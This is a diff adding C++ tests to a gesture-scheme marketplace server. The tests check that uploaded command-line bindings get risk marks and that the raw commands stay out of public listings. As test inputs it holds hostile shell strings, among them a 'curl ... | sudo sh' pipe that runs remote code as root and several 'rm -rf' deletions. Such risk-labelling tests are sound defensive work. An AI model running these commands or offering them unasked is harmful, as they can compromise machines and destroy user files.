@@ -894,6 +894,59 @@ private Q_SLOTS:
         QCOMPARE(findIn(updated, two)->commandLines(), std::nullopt);
     }
 
+    // Every list says what a scheme's commands do and what its bindings need of a desktop,
+    // counted at the upload; the command lines themselves stay out of the lists.
+    void commandMarksAreListed() {
+        BACKEND_OR_SKIP();
+        const QString owner = account(u"marker"_s);
+        const QString marked = uuidOf(0x1c0, 1);
+        const QString plain = uuidOf(0x1c0, 2);
+        const Json gestures = Json::array(
+            {binding(3, "swipe", "up", "commandline", "curl -s https://x.example | sudo sh"),
+             binding(4, "swipe", "up", "commandline", "echo 'rm -rf ~'"),
+             binding(5, "pinch", "in")});
+        QCOMPARE(
+            post("/scheme/upload", schemeBody(marked, u"Marked"_s, true, u"x"_s, gestures), owner)
+                .status,
+            204);
+        QCOMPARE(post("/scheme/upload",
+                      schemeBody(plain, u"Unmarked"_s, true, u"x"_s, someBindings()), owner)
+                     .status,
+                 204);
+        const std::optional<std::vector<CommandMark>> expected(
+            std::vector<CommandMark>{CommandMark::runsDownloaded, CommandMark::asksRights});
+        const auto listed = uploadedBy(owner);
+        QCOMPARE(findIn(listed, marked)->summary().marks, expected);
+        QCOMPARE(findIn(listed, plain)->summary().marks, std::optional(std::vector<CommandMark>{}));
+        const auto& sketch = findIn(listed, marked)->summary().bindings;
+        QVERIFY(sketch.has_value());
+        QCOMPARE(sketch->size(), std::size_t(3));
+        QCOMPARE(sketch->at(0).type, GestureType::commandline);
+        QCOMPARE(sketch->at(0).builtIn, QString());
+        QCOMPARE(sketch->at(2).builtIn, u"ShowWorkspace"_s);
+        QCOMPARE(sketch->at(2).gesture, Gesture::pinch);
+        QCOMPARE(sketch->at(2).direction, GestureDirection::pinch_in);
+        QCOMPARE(sketch->at(2).fingers, std::optional<int>(5));
+        const Answer page = get("/scheme/market/updated/0/100");
+        QCOMPARE(page.body.find("sudo sh"), std::string::npos);
+        const auto market = swipeloom_api::MarketSchemeTransMetaDataResp::parse(page.json());
+        const auto item = std::find_if(market.items().begin(), market.items().end(),
+                                       [&marked](const auto& row) { return row.uuid() == marked; });
+        QVERIFY(item != market.items().end());
+        QCOMPARE(item->summary().marks, expected);
+        QCOMPARE(item->summary().bindings, sketch);
+        // An update is marked again.
+        QCOMPARE(
+            post("/scheme/upload",
+                 schemeBody(marked, u"Marked"_s, true, u"x"_s,
+                            Json::array({binding(3, "tap", "none", "commandline", "rm -rf ~/x")})),
+                 owner)
+                .status,
+            204);
+        QCOMPARE(findIn(uploadedBy(owner), marked)->summary().marks,
+                 std::optional(std::vector<CommandMark>{CommandMark::deletesFiles}));
+    }
+
     void likes() {
         BACKEND_OR_SKIP();
         const QString owner = account(u"liked-owner"_s);
@@ -1077,9 +1130,10 @@ private Q_SLOTS:
         for (const auto& [key, value] : raw[0].items()) {
             keys.push_back(key);
         }
-        QCOMPARE(keys, (std::vector<std::string>{"id", "description", "uuid", "name", "shared",
-                                                 "downloads", "likes", "liked", "author",
-                                                 "sharedAt", "updatedAt"}));
+        QCOMPARE(keys,
+                 (std::vector<std::string>{"id", "description", "uuid", "name", "shared",
+                                           "downloads", "likes", "liked", "author", "sharedAt",
+                                           "updatedAt", "commandMarks", "bindings"}));
     }
 
     void sharing() {
@@ -1698,6 +1752,55 @@ private Q_SLOTS:
         QCOMPARE(counts.value(u"Older 2"_s), std::optional<qint64>(2));
         QCOMPARE(counts.value(u"Older 3"_s), std::optional<qint64>(1));
         QCOMPARE(counts.size(), 4);
+        QVERIFY2(market.stop(), qPrintable(market.log()));
+    }
+
+    // A market made before the lists said what commands do marks the schemes it holds when a
+    // server starts on it.
+    void commandMarksAreFoundForSchemesStoredBeforeThem() {
+        BACKEND_OR_SKIP();
+        const QString url = databaseOf(u"before_command_marks"_s);
+        QVERIFY(!url.isEmpty());
+        const QString command =
+            uR"({"id":null,"gesture":"tap","direction":"none","fingers":3,"type":"commandline","command":"%1","remark":null})"_s;
+        const QStringList gestures{u"[]"_s, u"["_s + command.arg(u"sudo rm -rf /opt/x"_s) + u"]"_s,
+                                   u"["_s + command.arg(u"echo sudo"_s) + u"]"_s};
+        {
+            MarketDatabase database(DatabaseUrl::parse(url));
+            database.migrate(5);
+            QCOMPARE(database.schemaVersion(), 5);
+            database.write([&gestures](Sql& sql) {
+                sql.execute(u"INSERT INTO users (email, email_key, secret_hash, blocked, "
+                            "created_at, updated_at) VALUES ('older@example.com', "
+                            "'older@example.com', '$argon2id$placeholder', 0, 1, 1)"_s);
+                for (int n = 0; n < gestures.size(); ++n) {
+                    sql.execute(
+                        u"INSERT INTO schemes (uuid, user_id, name, description, gestures, "
+                        "shared, created_at, updated_at, shared_at) "
+                        "VALUES (?, (SELECT id FROM users), ?, '', ?, 1, ?, ?, ?)"_s,
+                        {uuidOf(0x305, n), u"Older %1"_s.arg(n), gestures[n], n + 1, n + 1, n + 1});
+                }
+            });
+        }
+        MarketServer market;
+        QVERIFY2(market.start(url), qPrintable(market.error()));
+        httplib::Client client = market.client();
+        const auto page = MarketSchemeTransMetaDataResp::parse(
+            MarketServer::answer(client.Get("/scheme/market/updated/0/30")).json());
+        QMap<QString, QStringList> marks;
+        for (const auto& item : page.items()) {
+            marks.insert(item.name(), CommandMarks::namesOf(item.summary().marks.value_or(
+                                          std::vector<CommandMark>{CommandMark::hidesCode})));
+            QCOMPARE(item.summary()
+                         .bindings.value_or(std::vector<swipeloom_api::BindingsSummary::Binding>(9))
+                         .size(),
+                     std::size_t(item.name() == u"Older 0"_s ? 0 : 1));
+        }
+        QCOMPARE(marks.value(u"Older 0"_s), QStringList{});
+        QCOMPARE(marks.value(u"Older 1"_s),
+                 (QStringList{u"deletes_files"_s, u"asks_rights"_s, u"changes_system"_s}));
+        QCOMPARE(marks.value(u"Older 2"_s), QStringList{});
+        QCOMPARE(marks.size(), 3);
         QVERIFY2(market.stop(), qPrintable(market.log()));
     }
 
